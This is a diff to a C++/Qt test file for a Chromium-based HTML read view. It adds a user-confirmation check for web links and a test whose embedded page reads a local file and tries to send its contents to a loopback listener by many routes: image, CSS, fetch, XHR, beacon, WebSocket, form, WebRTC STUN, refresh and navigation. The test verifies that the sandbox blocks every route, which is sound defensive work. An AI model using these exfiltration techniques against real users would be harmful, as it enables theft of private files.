@@ -2,7 +2,8 @@
 // is written into the page file in the page's own character set, listed in
 // the notes menu and deleted again; the page's script files inside its folder
 // are rewritten, those outside it are not; a page reads nothing outside its
-// folder and does not move the view away. Few cases: each starts Chromium.
+// folder and does not move the view away, nor sends what it read anywhere.
+// Few cases: each starts Chromium.
 
 #include <gtest/gtest.h>
 
@@ -10,6 +11,10 @@
 #include <QElapsedTimer>
 #include <QImage>
 #include <QSignalSpy>
+#include <QTcpServer>
+#include <QTcpSocket>
+#include <QNetworkDatagram>
+#include <QUdpSocket>
 #include <QTest>
 #include <QToolButton>
 #include <QWebEnginePage>
@@ -21,6 +26,7 @@
 #include "foundation/AnsiText.h"
 #include "foundation/GetDravikHinstace.h"
 #include "platform/AtomicFile.h"
+#include "platform/UiHooks.h"
 
 namespace client {
 namespace {
@@ -32,13 +38,14 @@ class TScriptedPrompter : public IPrompter {
  public:
   int MessageBox(const AnsiString& text, const AnsiString& caption, unsigned) override {
     boxes.push_back(caption + ": " + text);
-    return 1;
+    return answer;
   }
   bool InputBox(int mode, AnsiString& text) override {
     modes.push_back(mode);
     text = nextInput;
     return true;
   }
+  int answer = 1;
   AnsiString nextInput;
   std::vector<int> modes;
   std::vector<AnsiString> boxes;
@@ -285,11 +292,22 @@ TEST_F(HtmlReadViewTest, APageReadsNothingOutsideItsFolderAndKeepsTheView) {
   EXPECT_TRUE(opened.empty());
 
   // The user clicking: a link to a local file leads nowhere; a web link
-  // goes to the desktop's browser, the view stays.
+  // goes to the desktop's browser once the user saw the address and said
+  // yes (the page's script may have written what it read into it), the view
+  // stays.
   Click("local");
   WaitFor([] { return false; }, 700);
   EXPECT_EQ(view_->Browser()->url(), page);
   EXPECT_TRUE(opened.empty());
+  prompter_.boxes.clear();
+  prompter_.answer = platform::IDNO;
+  Click("web");
+  ASSERT_TRUE(WaitFor([&] { return !prompter_.boxes.empty(); }, 5000));
+  EXPECT_NE(prompter_.boxes[0].find("https://example.invalid/page"), std::string::npos)
+      << prompter_.boxes[0];
+  WaitFor([] { return false; }, 300);
+  EXPECT_TRUE(opened.empty()) << "the user said no";
+  prompter_.answer = platform::IDYES;
   Click("web");
   ASSERT_TRUE(WaitFor([&] { return !opened.empty(); }, 5000));
   EXPECT_EQ(opened, std::vector<QUrl>{QUrl("https://example.invalid/page")});
@@ -308,6 +326,77 @@ TEST_F(HtmlReadViewTest, APageReadsNothingOutsideItsFolderAndKeepsTheView) {
   });
   ASSERT_TRUE(WaitFor([&] { return html; }, 5000));
   EXPECT_FALSE(shown.contains("TOPSECRET"));
+}
+
+
+// A page that read its own file tries every road out to a listener on the
+// loopback: pictures, styles, forms, fetch, XMLHttpRequest, a beacon, a
+// WebSocket, a preconnect, a frame, moving the view (a script while the
+// page loads, a refresh, a form) and a WebRTC connection through a STUN
+// server. Nothing arrives.
+TEST_F(HtmlReadViewTest, APageSendsNothingItReadToAnyAddress) {
+  QTcpServer listener;
+  ASSERT_TRUE(listener.listen(QHostAddress::LocalHost, 0));
+  std::vector<std::string> arrived;
+  QObject::connect(&listener, &QTcpServer::newConnection, [&] {
+    while (QTcpSocket* s = listener.nextPendingConnection()) {
+      arrived.push_back("tcp");
+      QObject::connect(s, &QTcpSocket::readyRead, [&arrived, s] {
+        arrived.push_back(s->readAll().left(60).toStdString());
+      });
+    }
+  });
+  QUdpSocket stun;
+  ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
+  QObject::connect(&stun, &QUdpSocket::readyRead, [&] {
+    while (stun.hasPendingDatagrams()) {
+      stun.receiveDatagram();
+      arrived.push_back("udp");
+    }
+  });
+  const std::string web = "http://127.0.0.1:" + std::to_string(listener.serverPort());
+  Write(folder_ + "own.txt", "OWNTEXT");
+  Write(page_,
+        "<html><head><meta http-equiv=\"refresh\" content=\"1;url=" + web + "/refresh\">"
+        "<link rel=\"preconnect\" href=\"" + web + "\"><link rel=\"prefetch\" href=\"" + web +
+            "/prefetch\"><link rel=\"stylesheet\" href=\"" + web + "/sheet.css\">"
+        "</head><body><p id=\"report\"></p><iframe name=\"sink\" src=\"" + web + "/frame\"></iframe>"
+        "<form id=\"f\" method=\"post\" target=\"sink\" action=\"" + web + "/form\">"
+        "<input name=\"d\"></form><form id=\"g\" action=\"" + web + "/self\"><input name=\"d\"></form>"
+        "<script>\n"
+        "var x = new XMLHttpRequest(); x.open('GET', 'own.txt', false); x.send();\n"
+        "var d = encodeURIComponent(x.responseText), tried = [];\n"
+        "function attempt(name, f) { try { f(); tried.push(name); } catch (e) { tried.push(name + '!'); } }\n"
+        "attempt('img', function () { new Image().src = '" + web + "/img?' + d; });\n"
+        "attempt('css', function () { var s = document.createElement('style');"
+        " s.textContent = 'body { background: url(" + web + "/css?' + d + ') }';"
+        " document.head.appendChild(s); });\n"
+        "attempt('fetch', function () { fetch('" + web + "/fetch?' + d, {mode: 'no-cors'})"
+        ".catch(function () {}); });\n"
+        "attempt('xhr', function () { var r = new XMLHttpRequest();"
+        " r.open('GET', '" + web + "/xhr?' + d); r.send(); });\n"
+        "attempt('beacon', function () { navigator.sendBeacon('" + web + "/beacon', d); });\n"
+        "attempt('ws', function () { new WebSocket('ws://127.0.0.1:" +
+            std::to_string(listener.serverPort()) + "/ws?' + d); });\n"
+        "attempt('form', function () { document.querySelector('#f input').value = d;"
+        " document.getElementById('f').submit(); });\n"
+        "attempt('rtc', function () { var pc = new RTCPeerConnection({iceServers: [{urls: "
+        "'stun:127.0.0.1:" + std::to_string(stun.localPort()) + "'}]});"
+        " pc.createDataChannel('d'); pc.createOffer().then(function (o) {"
+        " return pc.setLocalDescription(o); }); });\n"
+        "document.getElementById('report').textContent = tried.join(' ');\n"
+        "attempt('location', function () { location.href = '" + web + "/location?' + d; });\n"
+        "setTimeout(function () { document.querySelector('#g input').value = d;"
+        " document.getElementById('g').submit(); }, 300);\n"
+        "</script></body></html>");
+  SHOW_OR_SKIP();
+  const QUrl page = QUrl::fromLocalFile(QString::fromStdString(page_));
+  EXPECT_TRUE(WaitFor([&] { return !Report().empty(); }, 10000)) << "the view stayed on the page";
+  EXPECT_EQ(Report(), "img css fetch xhr beacon ws form rtc") << "every road was tried";
+  // The refresh, the form and the STUN requests have had their time.
+  WaitFor([] { return false; }, 3000);
+  EXPECT_TRUE(arrived.empty()) << ::testing::PrintToString(arrived);
+  EXPECT_EQ(view_->Browser()->url(), page);
 }
 
 }  // namespace
